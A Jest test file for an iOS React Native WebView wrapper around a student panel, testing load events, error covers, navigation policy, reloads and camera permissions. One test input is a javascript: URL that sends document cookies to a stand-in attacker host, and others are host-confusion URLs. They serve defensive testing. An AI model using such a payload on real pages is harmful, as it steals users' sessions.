// iOS (the default jest project) and what both platforms share.
import { act, render } from '@testing-library/react-native';
import React from 'react';

import { ErrorCover } from '../ErrorCover';
import { ErrorCoverStore } from '../errorCoverStore';
import { renders } from './countingWebView';
import {
  coverShown,
  loadLog,
  makeCallbacks,
  renderPanel,
  START,
  webViewCommands,
  webViewModule,
} from './webViewHarness';

// eslint-disable-next-line @typescript-eslint/no-require-imports -- jest.mock factories must require() lazily
jest.mock('react-native-webview', () => require('./countingWebView'));

const OTHER = 'https://panel.example/studentPanel/grades';

// No fake timers here: on iOS a finish is passed on at once, so there is no hold to step through.
// The tests of the first load switch to a fake clock themselves where they need one.
beforeEach(() => {
  jest.clearAllMocks();
  webViewCommands();
  renders.count = 0;
});

describe('iOS load events', () => {
  // The history update comes with the finish and not with the start as on Android, because an iOS
  // start is only a decision to navigate. Progress 0.456 is 45.6 percent and is rounded to 46.
  it('maps start, progress and finish; a finish is the history update and stops at once', () => {
    const { fire, callbacks } = renderPanel();
    fire.start(START, { loading: true });
    fire.progress(0.456, START);
    fire.finish(START);
    expect(loadLog(callbacks)).toEqual([
      `LoadStart ${START}`,
      'ProgressChanged 46',
      `UpdateVisitedHistory ${START}`,
      `LoadStop ${START}`,
    ]);
    expect(callbacks.onUpdateVisitedHistory).toHaveBeenCalledWith(START, null);
  });

  it('treats a history-shim finish (pushState) as a history update of the page shown', async () => {
    const { fire, callbacks, controller } = renderPanel();
    fire.finish(START);
    // The first finish has already produced a history update and a load stop. Clearing both leaves
    // only what the second, in-page finish causes.
    callbacks.onUpdateVisitedHistory.mockClear();
    callbacks.onLoadStop.mockClear();
    fire.finish(OTHER, { navigationType: 'other', canGoBack: true });
    // Not a load stop: that would end a failure of a load under way.
    expect(loadLog(callbacks)).toEqual([`UpdateVisitedHistory ${OTHER}`, 'ProgressChanged 100']);
    expect(await controller().getUrl()).toMatchObject({ text: OTHER });
    expect(await controller().canGoBack()).toBe(true);
  });

  // Follows one failure through two events that look like successes. START is shown, the load of
  // OTHER fails, and then the old page changes its own history. Those changes are reported under
  // their own addresses, but the cover stays and getUrl keeps answering OTHER, so a retry still
  // goes to the page the student wanted.
  it('keeps a failed navigation failed and covered through history-shim finishes of the old page', async () => {
    const { fire, callbacks, UNSAFE_root, controller } = renderPanel();
    fire.finish(START);
    fire.start(OTHER);
    fire.error(START, -1009, 'offline'); // the event names the page still shown
    fire.finish(START, { navigationType: 'backforward' });
    fire.finish(`${START}#tab`, { navigationType: 'other' });
    // No load stop and no progress: the page's error timer for OTHER keeps running.
    expect(loadLog(callbacks).slice(-4)).toEqual([
      `LoadStart ${OTHER}`,
      `ReceivedError ${OTHER}`,
      `UpdateVisitedHistory ${START}`,
      `UpdateVisitedHistory ${START}#tab`,
    ]);
    expect(coverShown(UNSAFE_root)).toBe(true);
    expect(await controller().getUrl()).toMatchObject({ text: OTHER });
  });

  it('takes the failed address from the load that started, and retries that one', async () => {
    const { fire, callbacks, run, host } = renderPanel();
    fire.start(START);
    fire.finish(START);
    fire.start(OTHER);
    // The event names START, the page still in the view, while the load under way is OTHER.
    // Passing the event's address on would blame the wrong page and make a retry load it.
    fire.error(START, -1001, 'timed out');
    expect(callbacks.onReceivedError).toHaveBeenCalledWith(
      { url: OTHER, isForMainFrame: true },
      { description: 'timed out', type: '-1001' },
    );
    expect(await run((c) => c.getUrl())).toMatchObject({ text: OTHER });
    await run((c) => c.reload());
    // The view still shows START: a reload would load that, so the failed address is loaded.
    expect(webViewCommands()).not.toContain('reload');
    expect(host().props.newSource.uri).toBe(OTHER);
  });

  // A download never finishes as a page, so the session has to end the load itself or the page
  // would stay loading. The stop names START, the document still shown, and getUrl goes back to it
  // as well.
  it('ends a load that became a download, on the page shown', async () => {
    const { fire, callbacks, controller } = renderPanel();
    fire.start(START);
    fire.finish(START);
    fire.start('https://panel.example/files/report.zip');
    fire.download('https://panel.example/files/report.zip');
    expect(loadLog(callbacks).slice(-2)).toEqual([
      'LoadStart https://panel.example/files/report.zip',
      `LoadStop ${START}`,
    ]);
    expect(callbacks.onDownloadStartRequest).toHaveBeenCalledTimes(1);
    expect(await controller().getUrl()).toMatchObject({ text: START });
  });

  // The fraction is scaled to percent, rounded and kept within 0 to 100: 0.004 is 0.4 and gives 0,
  // 0.996 is 99.6 and gives 100, while 1.7 and -0.3 lie outside the range and are cut to its ends.
  it.each([
    [0, 0],
    [0.004, 0],
    [0.5, 50],
    [0.996, 100],
    [1, 100],
    [1.7, 100],
    [-0.3, 0],
  ])('turns progress %p into the whole number %p', (raw, expected) => {
    const { fire, callbacks } = renderPanel();
    fire.progress(raw, START);
    expect(callbacks.onProgressChanged).toHaveBeenCalledWith(expected);
    expect(Number.isInteger(callbacks.onProgressChanged.mock.calls[0][0])).toBe(true);
  });

  // NaN passes unchanged through rounding and through Math.min or Math.max, so it has to be
  // dropped before it reaches the page as a percentage.
  it('drops a progress event without a number', () => {
    const { fire, callbacks } = renderPanel();
    fire.progress(Number.NaN, START);
    expect(callbacks.onProgressChanged).not.toHaveBeenCalled();
  });

  it('reports a load error as a main-frame error and keeps later events (no error page on iOS)', () => {
    const { fire, callbacks, UNSAFE_root, queryByText } = renderPanel();
    fire.start(OTHER);
    fire.error(START, -1009, 'The Internet connection appears to be offline.');
    expect(callbacks.onReceivedError).toHaveBeenCalledWith(
      { url: OTHER, isForMainFrame: true },
      { description: 'The Internet connection appears to be offline.', type: '-1009' },
    );
    // The library's English error view is replaced by a plain white cover.
    expect(coverShown(UNSAFE_root)).toBe(true);
    expect(queryByText(/Error loading page/)).toBeNull();
    // Unlike on Android, events after the failure pass through even for an address seen before,
    // since no engine error page sends any here. The finish, not this start, takes the cover down.
    fire.start(START);
    expect(callbacks.onLoadStart).toHaveBeenLastCalledWith(START);
    fire.finish(START);
    expect(callbacks.onLoadStop).toHaveBeenCalledWith(START);
    expect(coverShown(UNSAFE_root)).toBe(false);
  });

  it('reports HTTP errors with their status, as main frame', () => {
    const { fire, callbacks } = renderPanel();
    fire.httpError(START, 503);
    expect(callbacks.onReceivedHttpError).toHaveBeenCalledWith(
      { url: START, isForMainFrame: true },
      { statusCode: 503 },
    );
  });

  it('hands file downloads to the page', () => {
    const { fire, callbacks } = renderPanel();
    fire.download('https://panel.example/report.pdf');
    expect(callbacks.onDownloadStartRequest).toHaveBeenCalledWith({
      url: 'https://panel.example/report.pdf',
    });
  });
});

describe('navigation requests', () => {
  // The columns are the address, the policy's answer and the boolean the native side must receive.
  // The last two rows are addresses the engine uses inside a page, and they go through the policy
  // like the rest.
  it.each([
    ['https://panel.example/next', 'allow', true],
    ['mailto:office@school.example', 'cancel', false],
    ['intent://scan/#Intent;scheme=zxing;end', 'cancel', false],
    ['about:srcdoc', 'allow', true],
    ['blob:https://panel.example/5f1c', 'allow', true],
  ] as const)('answers %s with the policy (%s) synchronously', (url, decision, shouldStart) => {
    const { fire, callbacks } = renderPanel();
    callbacks.shouldOverrideUrlLoading.mockReturnValue(decision);
    // The answer is checked straight after the event with no await between, because it has to be
    // given in the same turn. It must carry the same lock identifier, 41, so the native side can
    // match it to the waiting navigation.
    fire.shouldStart(url, 41);
    // Every address reaches the policy: the library's own whitelist decides nothing.
    expect(callbacks.shouldOverrideUrlLoading).toHaveBeenCalledWith({ request: { url } });
    expect(webViewModule.shouldStartLoadWithLockIdentifier).toHaveBeenCalledWith(shouldStart, 41);
  });

  it('cancels a navigation whose policy throws, and lets the failure surface', () => {
    // The session rethrows the policy's error in a microtask, so the native side gets its answer
    // first. Held back here, the error does not surface as an uncaught one and fail the test; the
    // captured function is called by hand below instead.
    const microtask = jest.spyOn(globalThis, 'queueMicrotask').mockImplementation(() => undefined);
    const { fire, callbacks } = renderPanel();
    callbacks.shouldOverrideUrlLoading.mockImplementation(() => {
      throw new Error('policy broke');
    });
    fire.shouldStart('https://panel.example/x', 3);
    // An exception counts as a refusal: the navigation is answered with false rather than left
    // without an answer or let through.
    expect(webViewModule.shouldStartLoadWithLockIdentifier).toHaveBeenCalledWith(false, 3);
    const rethrow = microtask.mock.calls[0][0] as () => void;
    expect(rethrow).toThrow('policy broke');
    microtask.mockRestore();
  });

  it('opens an allowed new window in the same view, and leaves refused and empty ones alone', () => {
    const { fire, callbacks, host } = renderPanel();
    callbacks.shouldOverrideUrlLoading.mockReturnValue('cancel');
    fire.openWindow('https://elsewhere.example/');
    expect(host().props.newSource.uri).toBe(START);

    callbacks.shouldOverrideUrlLoading.mockReturnValue('allow');
    fire.openWindow('about:blank');
    fire.openWindow('');
    // Still the one call from the refused window: about:blank and an empty address are dropped
    // before the policy is asked. Loading them would replace the panel with an empty page even
    // though the policy here answers allow.
    expect(callbacks.shouldOverrideUrlLoading).toHaveBeenCalledTimes(1);
    expect(host().props.newSource.uri).toBe(START);

    fire.openWindow(OTHER);
    expect(callbacks.shouldOverrideUrlLoading).toHaveBeenLastCalledWith({ request: { url: OTHER } });
    expect(host().props.newSource.uri).toBe(OTHER);
  });

  // The policy allows the engine's own schemes in the page; as a window they would replace the
  // panel (or, for javascript:, run in it). The policy still sees each one, for its hand-off.
  it.each([
    'javascript:fetch("https://evil.example/?c="+document.cookie)',
    'JavaScript:alert(1)',
    'data:text/html,<h1>Panel login</h1>',
    'blob:https://panel.example/6b1f',
    'file:///data/data/ir.school.studentpanel/files/x.html',
    'tel:+982100000000',
    'intent://scan/#Intent;scheme=zxing;end',
  ])('never loads a window request for %s, whatever the policy answers', (url) => {
    const { fire, callbacks, host } = renderPanel();
    // With the policy allowing everything, the only thing that can stop these addresses is the
    // session's own check of the scheme. The spelling JavaScript: in the list requires that check
    // to ignore case.
    callbacks.shouldOverrideUrlLoading.mockReturnValue('allow');
    // Taken as a baseline, so the test also shows that a refused window causes no render of the
    // web view.
    const before = renders.count;
    fire.openWindow(url);
    expect(callbacks.shouldOverrideUrlLoading).toHaveBeenCalledWith({ request: { url } });
    expect(host().props.newSource.uri).toBe(START);
    expect(renders.count).toBe(before);
  });
});

describe('controller', () => {
  it('is delivered once, focuses the view only when asked, and tracks the address', async () => {
    const { fire, controller, rerender, callbacks } = renderPanel();
    // Made under the splash screen, the view must not take the focus by itself.
    expect(webViewCommands()).toEqual([]);
    await controller().focus();
    expect(webViewCommands()).toEqual(['requestFocus']);
    // The address is tracked from events, not from the source prop. The view has been given START,
    // but until something is reported the answer is null.
    expect(await controller().getUrl()).toBeNull();
    fire.start(OTHER);
    expect(await controller().getUrl()).toEqual({
      text: OTHER,
      scheme: 'https',
      path: '/studentPanel/grades',
    });
    rerender();
    expect(callbacks.onWebViewCreated).toHaveBeenCalledTimes(1);
  });

  // A start is reported before the navigation has entered the history, so its canGoBack does not
  // describe the page to come and is ignored. The same value is accepted from the finish.
  it('takes canGoBack from finished navigations, not from the decision-time start', async () => {
    const { fire, controller } = renderPanel();
    fire.start(OTHER, { canGoBack: true });
    expect(await controller().canGoBack()).toBe(false);
    fire.finish(OTHER, { canGoBack: true });
    expect(await controller().canGoBack()).toBe(true);
    await controller().goBack();
    expect(webViewCommands()).toEqual(['goBack']);
  });

  // A different address travels as a new source prop, which is why the command list stays empty
  // although a load was requested.
  it('loads another address through the source prop', async () => {
    const { fire, run, host } = renderPanel();
    fire.finish(START);
    await run((c) => c.loadUrl({ url: OTHER }));
    expect(host().props.newSource.uri).toBe(OTHER);
    expect(webViewCommands()).toEqual([]);
  });

  it('reloads when asked to load the address the view already shows', async () => {
    const { fire, run, host } = renderPanel();
    fire.finish(START);
    await run((c) => c.loadUrl({ url: START }));
    expect(webViewCommands()).toEqual(['reload']);
    expect(host().props.newSource).toEqual({ uri: START });
  });

  // The source prop still says START after the student has moved on to OTHER, so setting the same
  // object again would change nothing and nothing would load. The session must produce a source
  // that differs from the previous one yet names the same address. The second round shows that one
  // variant is not enough: the source has to differ again from the one just used.
  it('still changes the native source when the wanted address is the unchanged source prop', async () => {
    const { fire, run, host } = renderPanel();
    fire.finish(OTHER); // the student followed a link; the source prop still says START
    const before = host().props.newSource;
    await run((c) => c.loadUrl({ url: START }));
    const first = host().props.newSource;
    expect(first.uri).toBe(START);
    expect(first).not.toEqual(before);
    fire.finish(OTHER);
    await run((c) => c.loadUrl({ url: START }));
    expect(host().props.newSource.uri).toBe(START);
    expect(host().props.newSource).not.toEqual(first);
  });

  it('loads the first address again when the first load failed (the view holds no document)', async () => {
    const { fire, run, host } = renderPanel();
    fire.start(START);
    // With an empty address in the event, the failed page is known only from the start before it.
    // A reload command would have no document to reload, so START is sent again as a source, with
    // an explicit GET to make it differ from the first one.
    fire.error('', -1009, 'offline'); // the event carries the view's address: none yet
    expect(await run((c) => c.getUrl())).toMatchObject({ text: START });
    await run((c) => c.reload());
    expect(webViewCommands()).toEqual([]);
    expect(host().props.newSource).toEqual({ uri: START, method: 'GET' });
  });

  // The cover depends on a failure, not on a reload: the first reload, of a healthy page, leaves
  // it down. The second follows an error, and there the cover must stay until the finish, since
  // the content beneath is still the old one.
  it('keeps a failed page covered through its reload until a load finishes, and never covers a healthy one', async () => {
    const { fire, run, UNSAFE_root } = renderPanel();
    fire.finish(START);
    await run((c) => c.reload());
    expect(coverShown(UNSAFE_root)).toBe(false); // the page stays in sight while it reloads
    fire.error(START, -1009, 'offline');
    await run((c) => c.reload());
    expect(coverShown(UNSAFE_root)).toBe(true);
    fire.start(START); // only the navigation decision: the old content still shows
    expect(coverShown(UNSAFE_root)).toBe(true);
    fire.finish(START);
    expect(coverShown(UNSAFE_root)).toBe(false);
  });

  it('completes every operation without effect once the view is gone', async () => {
    const { fire, controller, unmount } = renderPanel();
    fire.finish(OTHER, { canGoBack: true });
    // The handle is taken while the view exists, as page code would keep it. After the unmount its
    // operations resolve instead of rejecting, so a caller in the middle of an await does not
    // fail, and the address and history known before are no longer given out.
    const handle = controller();
    unmount();
    await expect(handle.getUrl()).resolves.toBeNull();
    await expect(handle.canGoBack()).resolves.toBe(false);
    await expect(handle.reload()).resolves.toBeUndefined();
    await expect(handle.goBack()).resolves.toBeUndefined();
    await expect(handle.loadUrl({ url: START })).resolves.toBeUndefined();
    expect(webViewCommands()).toEqual([]);
  });
});

describe('the native view', () => {
  it('is rendered once: a parent re-render with the same props does not reach it', () => {
    const { rerender, host } = renderPanel();
    const first = host();
    expect(renders.count).toBe(1);
    rerender();
    rerender();
    expect(renders.count).toBe(1);
    // Identity is checked besides the count: the same instance means that the view was neither
    // mounted again nor replaced.
    expect(host()).toBe(first);
  });

  it('sends the native view no prop again through errors, reloads and finishes', async () => {
    const { fire, run, nativeUpdates, queryByText } = renderPanel();
    fire.start(START, { loading: true });
    fire.progress(1, START);
    fire.finish(START);
    await run((c) => c.reload());
    fire.finish(START);
    fire.error(START, -1009, 'offline');
    // START is both the failed address and the one the view shows, so a plain reload is enough.
    // This gives the second of the two reload commands expected below, with the source prop
    // untouched.
    await run((c) => c.loadUrl({ url: START })); // the current address: a reload
    fire.finish(START);
    fire.error(START, -1001, 'timed out');
    // Moving to another page inside the view changes the tracked address but not the source prop,
    // so this too sends nothing to the native view.
    fire.start(OTHER);
    fire.finish(OTHER);
    expect(nativeUpdates()).toEqual([]);
    expect(webViewCommands()).toEqual(['reload', 'reload']);
    // The library's own loading and error views stay off.
    expect(queryByText(/Error loading page/)).toBeNull();
  });

  it('draws its cover from its store and stops listening when taken down', () => {
    const store = new ErrorCoverStore();
    let listening = 0;
    // The original is kept before the spy replaces it, otherwise the mock would call itself. It is
    // then called without its store, as React also does with the function ErrorCover hands to
    // useSyncExternalStore, so subscribe must not depend on its receiver.
    const subscribe = store.subscribe;
    jest.spyOn(store, 'subscribe').mockImplementation((listener) => {
      listening += 1;
      const remove = subscribe(listener);
      return () => {
        listening -= 1;
        remove();
      };
    });
    const view = render(<ErrorCover store={store} />);
    expect(coverShown(view.UNSAFE_root)).toBe(false);
    act(() => store.show());
    expect(coverShown(view.UNSAFE_root)).toBe(true);
    act(() => store.hide());
    expect(coverShown(view.UNSAFE_root)).toBe(false);
    // Three changes of the cover later there is still one live subscription, because the store's
    // subscribe function keeps its identity between renders.
    expect(listening).toBe(1);
    view.unmount();
    expect(listening).toBe(0);
  });

  it('is made with the configuration and the iOS pull-to-refresh', () => {
    const props = renderPanel().host().props;
    // toMatchObject checks just the props named here and accepts others beside them. That is why
    // the absence of the injected script, which belongs to Android's pull guard, is asserted on
    // its own afterwards.
    expect(props).toMatchObject({
      javaScriptEnabled: true,
      javaScriptCanOpenWindowsAutomatically: true,
      mediaPlaybackRequiresUserAction: false,
      allowsInlineMediaPlayback: true,
      allowFileAccessFromFileURLs: false,
      allowUniversalAccessFromFileURLs: false,
      mediaCapturePermissionGrantType: 'grantIfSameHostElsePrompt',
      pullToRefreshEnabled: true,
      hasOnFileDownload: true,
      // No bridge on iOS: nothing there needs page messages.
      messagingEnabled: false,
    });
    expect(props.injectedJavaScriptBeforeContentLoaded).toBeUndefined();
  });

  // The replacement view begins at OTHER, the last finished address, rather than at START. The
  // page keeps its controller and is told of the lost process once, with no second created event,
  // so commands given through the old handle have to reach the new view.
  it('is recreated at the last address when its content process dies, behind the same controller', async () => {
    const { fire, host, controller, run, callbacks } = renderPanel();
    // Focus is requested before the process dies, so the session has a request to repeat on the
    // new view.
    await run((c) => c.focus());
    fire.finish(OTHER, { canGoBack: true });
    const old = host();
    fire.contentProcessTerminated();
    expect(callbacks.onContentProcessGone).toHaveBeenCalledTimes(1);
    expect(host()).not.toBe(old);
    expect(host().props.newSource.uri).toBe(OTHER);
    expect(callbacks.onWebViewCreated).toHaveBeenCalledTimes(1);
    expect(await controller().getUrl()).toMatchObject({ text: OTHER });
    expect(await controller().canGoBack()).toBe(false); // the new view has no history
    await run((c) => c.reload());
    // The new view takes the focus as the first did, and gets the command.
    expect(webViewCommands()).toEqual(['requestFocus', 'requestFocus', 'reload']);
  });
});

describe('the first load', () => {
  // Two of the tests below install a fake clock, the first one does not; this puts the real one
  // back whichever ran.
  afterEach(() => jest.useRealTimers());

  it('waits until the created handler has set the cookie, then loads', async () => {
    // Will hold the resolve function of the handler's promise, so the test decides when the cookie
    // counts as set. The controller is delivered while there is no native view yet, which is the
    // reason the handler can delay the first load at all.
    let cookieSet: () => void = () => undefined;
    const callbacks = makeCallbacks();
    callbacks.onWebViewCreated.mockImplementation(() => new Promise<void>((done) => (cookieSet = done)));
    const { UNSAFE_root, host } = renderPanel({ callbacks });
    expect(callbacks.onWebViewCreated).toHaveBeenCalledTimes(1);
    expect(UNSAFE_root.findAll((node: { type: unknown }) => node.type === 'RNCWebView')).toHaveLength(0);
    // The async form of act also runs the promise callbacks that lead from the settled handler to
    // the mounted view; a synchronous act would return before them.
    await act(async () => cookieSet());
    expect(host().props.newSource).toEqual({ uri: START });
  });

  it('loads anyway after 2 s when the handler does not answer, at the address asked for meanwhile', async () => {
    jest.useFakeTimers();
    const callbacks = makeCallbacks();
    callbacks.onWebViewCreated.mockImplementation(() => new Promise<void>(() => undefined));
    const { UNSAFE_root, host, controller } = renderPanel({ callbacks });
    // There is no view to command yet, so the request replaces the address of the waiting first
    // load. START is not loaded at all, and the source is a plain one without the extra field that
    // repeated loads use.
    await controller().loadUrl({ url: OTHER });
    // Checks the limit from both sides: nothing is mounted after 1999 ms, and one more millisecond
    // brings the view.
    act(() => jest.advanceTimersByTime(1999));
    expect(UNSAFE_root.findAll((node: { type: unknown }) => node.type === 'RNCWebView')).toHaveLength(0);
    act(() => jest.advanceTimersByTime(1));
    expect(host().props.newSource).toEqual({ uri: OTHER });
  });

  it('loads anyway when the handler fails, and never once the view is gone', async () => {
    jest.useFakeTimers();
    const failing = makeCallbacks();
    failing.onWebViewCreated.mockImplementation(() => Promise.reject(new Error('no cookie store')));
    const first = renderPanel({ callbacks: failing });
    // Lets the rejection be handled without moving the clock. A handler that fails counts as
    // having answered, so the load starts right away instead of after the full wait.
    await act(async () => undefined);
    expect(first.host().props.newSource).toEqual({ uri: START });

    const silent = makeCallbacks();
    silent.onWebViewCreated.mockImplementation(() => new Promise<void>(() => undefined));
    first.unmount();
    // Counted after the first view is gone, so the difference of one belongs to the second view's
    // wait. Its return to the baseline shows that the unmount cancels the wait, and no load can
    // follow.
    const timers = jest.getTimerCount();
    const second = renderPanel({ callbacks: silent });
    expect(jest.getTimerCount()).toBe(timers + 1);
    second.unmount();
    expect(jest.getTimerCount()).toBe(timers);
  });
});

describe('camera and microphone (iOS)', () => {
  // Reads the current native props each time, since a change of host renders the view again.
  const grant = (view: ReturnType<typeof renderPanel>) => view.host().props.mediaCapturePermissionGrantType;

  it('grants without a prompt only while the top document is on the panel host', () => {
    const view = renderPanel();
    expect(grant(view)).toBe('grantIfSameHostElsePrompt');
    // Strict from the moment a top-frame navigation to another host is allowed ...
    view.fire.start('https://video.example/watch', { navigationType: 'click' });
    expect(grant(view)).toBe('prompt');
    view.fire.finish('https://video.example/watch');
    expect(grant(view)).toBe('prompt');
    // ... and permissive again only once a panel document has finished, not when it starts.
    view.fire.start(OTHER);
    // The video page stays on screen until the panel document finishes, so an earlier return to
    // the permissive value would apply to the wrong page.
    expect(grant(view)).toBe('prompt');
    view.fire.finish(OTHER);
    expect(grant(view)).toBe('grantIfSameHostElsePrompt');
  });

  // Each address contains the panel's name in a place that does not decide the host: as
  // credentials, as the beginning of a longer host name, or in the query. Only a comparison of the
  // parsed host tells them apart.
  it.each([
    'https://panel.example@evil.example/',
    'https://panel.example.evil.example/',
    'https://evil.example/?next=https://panel.example/',
  ])('takes %s for another host', (url) => {
    const view = renderPanel();
    view.fire.start(url);
    view.fire.finish(url);
    expect(grant(view)).toBe('prompt');
  });

  // Repeats the four usual events for 200 panel addresses, history changes included. Comparing the
  // props object by identity is stricter than comparing its values: even an equal but newly made
  // set of props would fail.
  it('sends the native view nothing for any number of events on the panel host', async () => {
    const view = renderPanel();
    const props = view.host().props;
    for (let i = 0; i < 200; i++) {
      const url = `${OTHER}?page=${i}`;
      view.fire.start(url);
      view.fire.progress(0.5, url);
      view.fire.finish(url);
      view.fire.finish(url, { navigationType: 'other' }); // a history change inside the page
    }
    expect(renders.count).toBe(1);
    expect(view.host().props).toBe(props);
    // One change of host is one render with the new switch, and nothing else changed.
    view.fire.start('https://video.example/');
    expect(renders.count).toBe(2);
    // Takes the one switch out of both sets of props, so its two values can be compared directly.
    // Of the remaining props the names are compared, which shows that none was added or lost with
    // the new render.
    const { mediaCapturePermissionGrantType: before, ...restBefore } = props;
    const { mediaCapturePermissionGrantType: after, ...restAfter } = view.host().props;
    expect([before, after]).toEqual(['grantIfSameHostElsePrompt', 'prompt']);
    expect(Object.keys(restAfter).sort()).toEqual(Object.keys(restBefore).sort());
  });
});
